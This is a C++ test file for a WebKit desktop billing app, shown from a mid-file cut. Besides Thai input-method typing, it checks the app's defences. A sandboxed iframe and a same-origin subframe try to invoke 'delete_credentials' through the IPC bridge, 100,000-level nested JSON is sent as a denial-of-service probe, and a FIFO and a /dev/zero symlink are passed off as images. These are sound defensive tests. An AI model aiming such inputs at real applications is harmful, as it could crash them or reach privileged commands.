  bool drawn = true;          // whether the screen is checked to show it
};
// How the case shows in test names and messages.
void PrintTo(const TypingCase& c, std::ostream* out) { *out << c.name; }

class ThaiTypingTest : public WindowTest, public ::testing::WithParamInterface<TypingCase> {};

// A square in the page's corner takes a new colour with every character the user's field gets,
// and the screen (read back from the X server) must show it.
TEST_P(ThaiTypingTest, TextTypedUnderTheThaiLocaleIsDrawnByTheNamedInputMethod) {
  const TypingCase& c = GetParam();
  locale_t thai = newlocale(LC_ALL_MASK, "th_TH.UTF-8", nullptr);
  ASSERT_NE(thai, nullptr) << "the th_TH.UTF-8 locale is not installed (scripts/setup.sh generates it)";
  freelocale(thai);
  TempDir config;
  if (!c.settings_im.empty()) {
    std::filesystem::create_directories(config.path() / "gtk-3.0");
    std::ofstream(config.path() / "gtk-3.0" / "settings.ini") << "[Settings]\ngtk-im-module=" << c.settings_im << "\n";
  }
  PrivateDisplay display;
  auto environment = env();
  environment["DISPLAY"] = display.name();
  environment["LANG"] = environment["LC_ALL"] = "th_TH.UTF-8";
  environment["XDG_CONFIG_HOME"] = config.path().string();
  environment["GTK_IM_MODULE"] = c.gtk_im_module;
  environment["XMODIFIERS"] = c.xmodifiers;
  AppWindow app(environment);
  app.wait_loaded();
  // A clerk who keeps no credentials: the field starts empty whatever other tests keep in the
  // shared Secret Service.
  ASSERT_EQ(app.call(IPC + ".invoke('save_config', {config: {remember: false, headless: true}})")["ok"], true);
  app.send("eval location.reload()");
  app.wait_loaded();
  // The square and the counts listen on the document, so a field the page renders anew meanwhile
  // is followed too.
  auto prepared = app.call(
      "new Promise((done, fail) => { const start = Date.now(); const check = () => { "
      "if (!document.getElementById('username')) "
      "return Date.now() - start > 30000 ? fail('no username field') : setTimeout(check, 50); "
      "const colours = ['rgb(255, 0, 0)', 'rgb(0, 160, 0)', 'rgb(0, 0, 255)', 'rgb(255, 160, 0)', "
      "'rgb(160, 0, 160)', 'rgb(0, 160, 160)', 'rgb(90, 90, 90)', 'rgb(200, 200, 0)']; "
      "const mark = document.createElement('div'); mark.id = 'typing-mark'; "
      "mark.style.cssText = 'position:fixed;left:0;top:0;width:60px;height:60px;z-index:2147483647'; "
      "const paint = () => { mark.style.background = "
      "colours[document.getElementById('username').value.length % colours.length]; }; "
      "paint(); document.body.append(mark); document.addEventListener('input', paint, true); "
      "window.keysUp = 0; document.addEventListener('keyup', () => { window.keysUp++; }, true); done(true); }; "
      "check(); })");
  ASSERT_TRUE(prepared["ok"]) << prepared.dump();
  auto page = [&](const std::string& expression) {
    auto answer = app.call(expression);
    if (!answer["ok"]) throw std::runtime_error("the page failed: " + answer.dump());
    return answer["value"];
  };
  // Polls the page (which answers even when the window draws nothing) until `done` holds.
  auto page_until = [&](const std::string& expression, auto done) {
    json value;
    for (auto give_up = std::chrono::steady_clock::now() + 30s; std::chrono::steady_clock::now() < give_up;
         std::this_thread::sleep_for(50ms))
      if (done(value = page(expression))) break;
    return value;
  };
  EXPECT_EQ(page("document.getElementById('username').value"), "");

  ChildProcess search({"/usr/bin/xdotool", "search", "--sync", "--onlyvisible", "--pid", std::to_string(app.pid()),
                       "--name", "^Vorta Billing$"},
                      {{"DISPLAY", display.name()}});
  auto found = search.read_line(60s);
  ASSERT_TRUE(found.has_value());
  ASSERT_EQ(search.wait(30s), 0);
  const unsigned long window = std::stoul(*found);
  // While the window holds a connection: the server forgets its keyboard map with its last client.
  ASSERT_TRUE(bind_keysyms(display.name(), THAI_KEYS));
  // What the screen shows in the square once the page's colour has had ample time to be drawn.
  auto shown_after_drawing = [&](const std::string& colour) {
    std::optional<std::string> shown;
    for (auto give_up = std::chrono::steady_clock::now() + 30s; std::chrono::steady_clock::now() < give_up;
         std::this_thread::sleep_for(50ms))
      if ((shown = shown_colour(display.name(), window, 20, 20)) == colour) break;
    return shown;
  };
  const std::string mark = "getComputedStyle(document.getElementById('typing-mark')).backgroundColor";
  const std::string before = page(mark).get<std::string>();
  EXPECT_EQ(shown_after_drawing(before), before);

  // A real click in the field, as a user gives it focus (again, should the page have put a new
  // field in its place meanwhile), then one key at a time, each taken in by the page (its key is
  // released there) before the next.
  const std::string field_point =
      "(() => { const r = document.getElementById('username').getBoundingClientRect(); "
      "return [Math.round(r.x + 10), Math.round(r.y + r.height / 2)]; })()";
  json focused;
  for (int click_count = 0; click_count < 3 && focused != "username"; ++click_count) {
    const json point = page(field_point);
    ChildProcess click({"/usr/bin/xdotool", "mousemove", "--window", *found, std::to_string(point[0].get<int>()),
                        std::to_string(point[1].get<int>()), "click", "1"},
                       {{"DISPLAY", display.name()}});
    ASSERT_EQ(click.wait(30s), 0);
    focused = page_until("document.activeElement.id", [](const json& v) { return v == "username"; });
  }
  ASSERT_EQ(focused, "username");
  for (std::size_t i = 0; i < THAI_KEYS.size(); ++i) {
    ChildProcess key({"/usr/bin/xdotool", "key", THAI_KEYS[i]}, {{"DISPLAY", display.name()}});
    ASSERT_EQ(key.wait(30s), 0) << THAI_KEYS[i];
    auto released = page_until("window.keysUp", [&](const json& v) { return v.get<std::size_t>() > i; });
    EXPECT_EQ(released, i + 1) << THAI_KEYS[i];
  }
  EXPECT_EQ(page("document.getElementById('username').value"), c.typed);
  const std::string after = page(mark).get<std::string>();
  EXPECT_NE(after, before);
  if (c.drawn) {
    EXPECT_EQ(shown_after_drawing(after), after);
  }
  EXPECT_EQ(app.close(), 0);
}

INSTANTIATE_TEST_SUITE_P(
    InputMethods, ThaiTypingTest,
    ::testing::Values(TypingCase{"NothingNamed", "", "", "", EVERY_KEY},
                      // Xlib's own in-process method is no method a desktop chose.
                      TypingCase{"XlibOwnMethodOnly", "", "@im=none", "", EVERY_KEY},
                      TypingCase{"EnvironmentNamesGtkThai", "thai", "", "", THAI_RULES},
                      TypingCase{"SettingsNameGtkThai", "", "", "thai", THAI_RULES},
                      // Named by the user, XIM stays, with its drawing fault: the desktop's choice.
                      TypingCase{"SettingsNameXim", "", "", "xim", XIM_RULES, false}),
    [](const ::testing::TestParamInfo<TypingCase>& info) { return info.param.name; });

TEST_F(WindowTest, OnlyTheTopFrameOfTheOwnPageReachesTheBridge) {
  AppWindow app(env());
  app.wait_loaded();
  save_clerk(app);
  // A frame of another (opaque) origin never gets a document, so none of its script runs.
  app.send("eval (() => { const f = document.createElement('iframe'); f.sandbox = 'allow-scripts'; f.srcdoc = "
           "'<script>window.webkit.messageHandlers.morvaneTest.postMessage(JSON.stringify({frame: 1}))</script>'; "
           "document.body.append(f); })()");
  EXPECT_EQ(app.next_line("refused "), "refused about:srcdoc");
  // A subframe of the application's own origin does load, yet gets no bridge: neither the page
  // half nor the handler, and what it posts as the bridge would is not relayed.
  std::string load_frame = R"JS(new Promise(done => {
    const f = document.createElement('iframe');
    f.src = 'morvane://localhost/frame.html';
    f.onload = () => {
      const w = f.contentWindow;
      const seen = {url: w.location.href, ipc: typeof w.__MORVANE_IPC__, handler: typeof w.webkit.messageHandlers.morvane};
      for (const cmd of ['delete_credentials', 'plugin:dialog|open'])
        f.contentDocument.dispatchEvent(new w.CustomEvent('morvane-bridge-message',
            {detail: JSON.stringify({id: 1, cmd: cmd, args: {options: {}}})}));
      done(seen);
    };
    document.body.append(f);
  }))JS";
  std::erase(load_frame, '\n');  // the test channel reads one line
  auto frame = app.call(load_frame);
  EXPECT_EQ(frame["value"], (json{{"url", "morvane://localhost/frame.html"}, {"ipc", "undefined"},
                                  {"handler", "undefined"}}))
      << frame.dump();
  // Nor can the page's own scripts reach the handler directly: only the bridge's relay can.
  EXPECT_EQ(app.call("typeof window.webkit.messageHandlers.morvane")["value"], "undefined");
  // A framework command through the top frame opens its dialog at once; none was opened before.
  app.send("eval " + IPC + ".invoke('plugin:dialog|open', {options: {title: 'control'}})");
  auto dialog = app.next_line("dialog ");
  EXPECT_EQ(dialog, "dialog open control");
  app.send("dialog-cancel");
  EXPECT_EQ(app.call(IPC + ".invoke('load_credentials')")["value"], CLERK);
  EXPECT_EQ(app.close(), 0);
}

TEST_F(WindowTest, DeeplyNestedBridgeMessagesAreRefusedHugeFlatOnesReachTheirCommandAndTheWindowLives) {
  AppWindow app(env());
  app.wait_loaded();
  // The page's own bridge script sends what the page asks; the text is swapped on its way out, as
  // content that posts raw text would.
  auto sent_as = [&](const std::string& replacement) {
    return app.call("(() => { const real = document.dispatchEvent; document.dispatchEvent = function (e) { "
                    "document.dispatchEvent = real; return real.call(document, new CustomEvent(e.type, {detail: "
                    "e.detail.replace('\"MARK\"', " + replacement + ")})); }; return " + IPC +
                    ".invoke('load_config', {x: 'MARK'}); })()");
  };
  auto deep = sent_as("'['.repeat(100000) + ']'.repeat(100000)");
  EXPECT_EQ(deep["ok"], false);
  EXPECT_EQ(deep["value"], "bridge message refused: nested deeper than 64 levels") << deep.dump();
  auto objects = sent_as("'{\"a\":'.repeat(100000) + '1' + '}'.repeat(100000)");
  EXPECT_EQ(objects["value"], "bridge message refused: nested deeper than 64 levels") << objects.dump();
  // 50 MiB in one string argument: no bound on size, the command answers with its own argument error.
  auto huge = app.call(IPC + ".invoke('save_config', {config: 'a'.repeat(50 * 1024 * 1024)})");
  EXPECT_EQ(huge["ok"], false);
  EXPECT_EQ(huge["value"], "invalid args `config` for command `save_config`: invalid type: string, expected struct AppConfig")
      << huge.dump().substr(0, 200);
  // And such a message arrives whole: an event emitted with it comes back to a listener intact.
  auto echoed = app.call("new Promise((resolve, reject) => { const sent = 'b'.repeat(50 * 1024 * 1024) + 'end'; "
                         "const handler = " + IPC + ".registerCallback(e => resolve(e.payload === sent ? "
                         "e.payload.length : 'changed')); " + IPC + ".invoke('plugin:event|listen', {event: 'big', "
                         "target: {kind: 'Any'}, handler}).then(() => " + IPC + ".invoke('plugin:event|emit', "
                         "{event: 'big', payload: sent})).catch(reject); })");
  EXPECT_EQ(echoed["value"], 50 * 1024 * 1024 + 3) << echoed.dump().substr(0, 200);
  // Without an id of the bridge's form there is no one to answer; the window goes on.
  app.send("eval document.dispatchEvent(new CustomEvent('morvane-bridge-message', {detail: '['.repeat(100000)}))");
  auto after = app.call(IPC + ".invoke('load_config')");
  EXPECT_EQ(after["ok"], true) << after.dump();
  EXPECT_EQ(app.close(), 0);
}

TEST_F(WindowTest, ImagesThatAreNotRegularFilesAreRefusedWhileTheWindowKeepsAnswering) {
  TempDir files;
  const auto fifo = files.path() / "scan.jpg";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  const auto zero = files.path() / "zero.png";
  std::filesystem::create_symlink("/dev/zero", zero);
  const auto socket_path = files.path() / "s.png";
  const int sock = ::socket(AF_UNIX, SOCK_STREAM, 0);
  sockaddr_un address{};
  address.sun_family = AF_UNIX;
  std::strncpy(address.sun_path, socket_path.c_str(), sizeof address.sun_path - 1);
  ASSERT_EQ(::bind(sock, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
  const auto bill = files.path() / "bill.png";
  std::ofstream(bill) << "bill bytes";
  AppWindow app(env());
  app.wait_loaded();
  auto image = [&](const std::filesystem::path& path) {
    return app.call("new Promise(r => { const i = new Image(); i.onload = () => r('loaded'); i.onerror = () => "
                    "r('error'); i.src = " + IPC + ".convertFileSrc(" + json(path.string()).dump() + "); })");
  };
  auto read = [&](const std::filesystem::path& path) {
    return app.call("fetch(" + IPC + ".convertFileSrc(" + json(path.string()).dump() +
                    ")).then(r => r.text(), () => 'refused')");
  };
  for (const auto& path : {fifo, zero, files.path(), socket_path, files.path() / "missing.png"}) {
    EXPECT_EQ(image(path)["value"], "error") << path;
    EXPECT_EQ(read(path)["value"], "refused") << path;
  }
  EXPECT_EQ(read(bill)["value"], "bill bytes");
  EXPECT_EQ(app.call("1 + 1")["value"], 2);
  EXPECT_EQ(app.close(), 0);
  ::close(sock);
}

// The peak resident memory of process `pid` in KiB (VmHWM), or -1.
long peak_memory_kib(pid_t pid) {
  std::ifstream status("/proc/" + std::to_string(pid) + "/status");
  for (std::string line; std::getline(status, line);)
    if (line.rfind("VmHWM:", 0) == 0) return std::stol(line.substr(6));
  return -1;
}

TEST_F(WindowTest, ALocalFileOfAnySizeIsServedWholeWhileTheWindowsMemoryStaysBounded) {
  TempDir files;
  // A scan far larger than a thumbnail's usual size: sparse, with marks at known places.
  const auto scan = files.path() / "scan 600dpi.bmp";
  constexpr long size = 256L << 20;
  const std::vector<std::pair<long, std::string>> marks = {
      {0, "BM"}, {64L << 20, "past 64 MiB"}, {150L << 20, "middle"}, {size - 3, "end"}};
  {
    std::ofstream(scan, std::ios::binary) << "BM";
    std::filesystem::resize_file(scan, size);
    std::fstream out(scan, std::ios::binary | std::ios::in | std::ios::out);
    for (const auto& [offset, mark] : marks) out.seekp(offset).write(mark.data(), static_cast<std::streamsize>(mark.size()));
  }
  const auto small = files.path() / "bill.bmp";
  std::ofstream(small, std::ios::binary) << "BM small";
  AppWindow app(env());
  app.wait_loaded();
  // The page reads the body as it arrives and keeps only the count and the bytes at `marks`.
  auto read_marks = [&](const std::filesystem::path& path, const std::vector<std::pair<long, std::string>>& at) {
    json wanted = json::array();
    for (const auto& [offset, mark] : at) wanted.push_back({offset, mark.size()});
    return app.call(
        "fetch(" + IPC + ".convertFileSrc(" + json(path.string()).dump() + ")).then(async r => { const want = " +
        wanted.dump() + "; const got = want.map(() => ''); const reader = r.body.getReader(); let seen = 0; "
        "for (;;) { const {done, value} = await reader.read(); if (done) break; want.forEach(([at, n], k) => { "
        "for (let i = Math.max(at, seen); i < Math.min(at + n, seen + value.length); ++i) "
        "got[k] += String.fromCharCode(value[i - seen]); }); seen += value.length; } "
        "return {length: seen, marks: got}; }, () => 'refused')");
  };
  // A small file first, through the same steps, settles what the first use of the scheme costs.
  auto first = read_marks(small, {{0, "BM"}});
  EXPECT_EQ(first["value"], (json{{"length", 8}, {"marks", json::array({"BM"})}})) << first.dump();
  const long before = peak_memory_kib(app.pid());
  auto large = read_marks(scan, marks);
  const long after = peak_memory_kib(app.pid());
  json expected_marks = json::array();
  for (const auto& [offset, mark] : marks) expected_marks.push_back(mark);
  EXPECT_EQ(large["value"], (json{{"length", size}, {"marks", expected_marks}})) << large.dump();
  ASSERT_GT(before, 0);
  // Held whole, the file alone would raise the peak by its size. Streamed, the rise is what WebKit
  // has read ahead of the page and not yet handed over: it depends on how far the page's process
  // lags (a few MiB to about 70 MiB here, under load too), so the bound leaves room.
  EXPECT_LT(after - before, (size >> 10) / 2) << "peak went from " << before << " KiB to " << after << " KiB";
  EXPECT_EQ(app.call("1 + 1")["value"], 2);
  EXPECT_EQ(app.close(), 0);
}

std::string file_bytes(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

TEST_F(WindowTest, TheProductWindowReadsNoTestSwitch) {
  // Its executable does not even name the switches; the test window's does.
  const std::string product = file_bytes(product_path());
  const std::string tooling = file_bytes(app_path());
  ASSERT_FALSE(product.empty());
  for (const std::string name : {"MORVANE_TEST_HOOKS", "MORVANE_PORTAL_ORIGIN", "MORVANE_TEST_FAIL_CONTEXT", "--automation"}) {
    EXPECT_NE(tooling.find(name), std::string::npos) << name;
    EXPECT_EQ(product.find(name), std::string::npos) << name;
  }

  HostileSite portal;
  const int inspector = free_loopback_port();
  {
    // The variable WebKitWebDriver sets makes the test window listen for it.
    auto control = env();
    control["WEBKIT_INSPECTOR_SERVER"] = "127.0.0.1:" + std::to_string(inspector);
    AppWindow window(control);
    window.wait_loaded();
    EXPECT_TRUE(accepts_connections(inspector));
    EXPECT_EQ(window.close(), 0);
  }
  // Its window is looked for on an X server of its own: windows of other tests coming and going on
  // the shared one can fail the search.
  PrivateDisplay display;
  auto environment = env();
  environment["DISPLAY"] = display.name();
  environment["MORVANE_TEST_HOOKS"] = "1";
  environment["MORVANE_TEST_FAIL_CONTEXT"] = "1";
  environment["MORVANE_PORTAL_ORIGIN"] = portal.url("");
  environment["WEBKIT_INSPECTOR_SERVER"] = "127.0.0.1:" + std::to_string(inspector);
  ChildProcess window({product_path(), "--automation"}, environment);
  // It shows its window: the forced start-up failure is not read.
  ChildProcess search({"/usr/bin/xdotool", "search", "--sync", "--onlyvisible", "--pid", std::to_string(window.pid()),
                       "--name", "^Vorta Billing$"},
                      {{"DISPLAY", display.name()}});
  EXPECT_EQ(search.wait(60s), 0);
  EXPECT_EQ(window.wait(0ms), std::nullopt);
  // Nothing listens for WebDriver.
  EXPECT_FALSE(accepts_connections(inspector));
  // No test channel: a script and a close command on standard input are not read, and nothing is
  // printed. (The test window closes within milliseconds of "close"; 3 s bounds that.)
  window.write_line("eval fetch('" + portal.url("/from-the-channel") + "')");
  window.write_line("close");
  EXPECT_EQ(window.wait(3s), std::nullopt);
  EXPECT_EQ(window.read_line(1ms), std::nullopt);
  EXPECT_EQ(portal.requests(), std::vector<std::string>{});
}
}  // namespace
}  // namespace morvane::testing
